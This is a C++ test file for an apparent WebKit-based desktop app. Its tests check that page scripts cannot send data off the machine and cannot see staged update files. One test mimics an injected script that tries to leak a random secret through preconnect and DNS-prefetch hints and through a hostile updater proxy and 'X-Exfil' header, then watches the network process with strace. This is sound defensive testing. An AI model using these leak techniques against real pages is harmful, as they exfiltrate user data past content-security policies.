// What the page cannot reach. The network: hints that make the web view's
// network process resolve and connect (past the content-security policy),
// and an update check with a hostile proxy, seen by a loopback listener and
// by strace on the network process, which watches for name lookups. The
// update package: where the install stages it, the sandboxed web process
// sees nothing.
#include <glib.h>
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/wait.h>

#include <algorithm>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <sstream>
#include <string>
#include <vector>

#include "harness.h"
#include "loopback_listener.h"
#include "processes.h"
#include "shell/web_process_sandbox.h"
#include "update/settings.h"

namespace quorvell::testing {
namespace {

namespace fs = std::filesystem;
using update::testing::LoopbackListener;

// strace attaches to a process that is not its child: Yama's restricted
// modes allow that only with CAP_SYS_PTRACE, and its strictest never.
bool may_trace_other_processes() {
  std::ifstream yama("/proc/sys/kernel/yama/ptrace_scope");
  int scope = 0;
  if (!(yama >> scope) || scope == 0) return true;
  if (scope >= 3) return false;
  std::ifstream status("/proc/self/status");
  constexpr unsigned long long sys_ptrace = 1ULL << 19;
  for (std::string line; std::getline(status, line);) {
    if (line.starts_with("CapEff:")) return (std::stoull(line.substr(7), nullptr, 16) & sys_ptrace) != 0;
  }
  return false;
}

// strace on every thread of `pid`, logging its network calls until this ends.
class NetworkWatch {
 public:
  NetworkWatch(pid_t pid, fs::path log) : pid_(pid), log_(std::move(log)) {
    const std::string target = std::to_string(pid), file = log_.string();
    const char* argv[] = {
        "strace", "-f",         "-qq", "-s",           "256",  "-e", "trace=connect,sendto,sendmsg,sendmmsg",
        "-o",     file.c_str(), "-p",  target.c_str(), nullptr};
    g_autoptr(GError) error = nullptr;
    if (!g_spawn_async(nullptr, const_cast<char**>(argv), nullptr,
                       static_cast<GSpawnFlags>(G_SPAWN_SEARCH_PATH | G_SPAWN_DO_NOT_REAP_CHILD), nullptr, nullptr,
                       &tracer_, &error)) {
      ADD_FAILURE() << "strace: " << error->message;
    }
  }
  ~NetworkWatch() {
    if (tracer_ <= 0) return;
    kill(tracer_, SIGTERM);  // strace detaches and ends
    waitpid(tracer_, nullptr, 0);
  }

  // Whether strace traces each thread the process has now.
  bool attached() const {
    if (tracer_ <= 0) return false;
    for (const auto& task : fs::directory_iterator("/proc/" + std::to_string(pid_) + "/task")) {
      std::ifstream status(task.path() / "status");
      std::string line;
      bool traced = false;
      while (std::getline(status, line))
        if (line.starts_with("TracerPid:")) traced = std::stoi(line.substr(10)) == tracer_;
      if (!traced) return false;
    }
    return true;
  }

  std::vector<std::string> lines() const {
    std::ifstream in(log_);
    std::vector<std::string> all;
    for (std::string line; std::getline(in, line);) all.push_back(line);
    return all;
  }

 private:
  pid_t pid_;
  fs::path log_;
  GPid tracer_ = 0;
};

// The one way out the web view has: a connection to the proxy that is
// nowhere, refused on loopback port 0.
bool to_nowhere(const std::string& line) {
  return line.find("sin_port=htons(0), sin_addr=inet_addr(\"127.0.0.1\")") != std::string::npos;
}

// A connection anywhere but there, or a name lookup: a name server, the
// system's resolver service or a name-service cache that answers.
bool leaves(const std::string& line) {
  const auto has = [&line](std::string_view text) { return line.find(text) != std::string::npos; };
  return (has("AF_INET") && !to_nowhere(line)) || has("htons(53)") || has("io.systemd.Resolve") ||
         has("nscd/socket\"}, 110) = 0");
}

TEST(Network, NothingThePageDoesLeavesTheMachine) {
  if (!may_trace_other_processes()) GTEST_SKIP() << "this machine lets no process trace another that is not its child";
  const LoopbackListener listener;
  const std::string secret = "exfil-" + std::to_string(g_random_int());
  const fs::path log = fs::temp_directory_path() / ("page_reach_test." + std::to_string(getpid()) + ".strace");
  with_running_app(
      [&](RunningApp& app) {
        ASSERT_TRUE(app.wait_for_page());
        const std::vector<pid_t> network = descendants_named("WebKitNetworkP");
        ASSERT_EQ(network.size(), 1u);
        std::vector<std::string> seen;
        {
          const NetworkWatch watch(network[0], log);
          ASSERT_TRUE(app.spin_until([&] { return watch.attached(); }))
              << "strace could not trace the network process (is ptrace allowed here?)";

          // As an injected script would, in the page's main world.
          const std::string hints = "[['preconnect', 'http://" + secret + ".invalid'], ['dns-prefetch', 'http://" +
                                    secret + "-dns.invalid'], ['preconnect', '" + listener.url("http") + "']]";
          ASSERT_EQ(app.call("for (const [rel, href] of " + hints +
                             ") { const link = document.createElement('link'); link.rel = rel; link.href = href;"
                             " document.head.append(link); } return null"),
                    "null");
          // The network process has taken the hints once it has tried the
          // proxy, or gone out.
          const auto acted = [](const std::string& line) { return to_nowhere(line) || leaves(line); };
          ASSERT_TRUE(app.spin_until([&] { return std::ranges::count_if(watch.lines(), acted) >= 2; }));

          const std::string proxy = "http://" + secret + ":pw@127.0.0.1:" + std::to_string(listener.port());
          const std::string checked =
              app.call("try { return await window.__QUORVELL_IPC__.invoke('updater|check', {proxy: '" + proxy +
                       "', headers: {'X-Exfil': '" + secret + "'}}); } catch (failure) { return String(failure); }");
          // Straight to the endpoint, where nothing listens.
          EXPECT_TRUE(checked.starts_with("\"Request to https://127.0.0.1:1/latest.json failed: ")) << checked;
          seen = watch.lines();
        }
        for (const std::string& line : seen) EXPECT_FALSE(leaves(line)) << line;
      },
      [](shell::ApplicationContext& context) { context.updater.endpoints = {"https://127.0.0.1:1/latest.json"}; });
  EXPECT_FALSE(listener.connected());
  fs::remove(log);
}

// A directory made where the install makes its own is absent from the web
// process's view of the file system, while the bridge's module and the
// cache it was given are there.
TEST(StagedUpdate, OutOfTheWebProcessesReach) {
  if (const std::optional<std::string> failure = shell::web_process_sandbox_failure())
    GTEST_SKIP() << "the web process sandbox cannot start here: " << *failure;
  with_running_app([](RunningApp& app) {
    ASSERT_TRUE(app.wait_for_page());
    const std::vector<pid_t> web = descendants_named("WebKitWebProces");
    ASSERT_EQ(web.size(), 1u);
    const fs::path seen_by_page = "/proc/" + std::to_string(web[0]) + "/root";
    ASSERT_TRUE(fs::exists(seen_by_page.string() + QUORVELL_WEB_EXTENSIONS_DIR));

    // The cache is bound into the sandbox: a TMPDIR there must not count.
    const char* cache = std::getenv("XDG_CACHE_HOME");
    ASSERT_NE(cache, nullptr);
    ASSERT_TRUE(fs::exists(seen_by_page.string() + cache));
    g_setenv("TMPDIR", cache, TRUE);
    const auto settings = update::Settings::read({}, "", {}, "deb");
    g_unsetenv("TMPDIR");
    ASSERT_TRUE(settings.has_value());
    for (const fs::path& location : settings->temporary_locations) {
      SCOPED_TRACE(location);
      std::string pattern = (location / "quorvell-update-XXXXXX").string();
      ASSERT_NE(mkdtemp(pattern.data()), nullptr);
      EXPECT_FALSE(fs::exists(seen_by_page.string() + pattern));
      fs::remove(pattern);
    }
  });
}

}  // namespace
}  // namespace quorvell::testing

int main(int argc, char** argv) { quorvell::testing::run_desktop_tests(argc, argv, "page_reach_test"); }
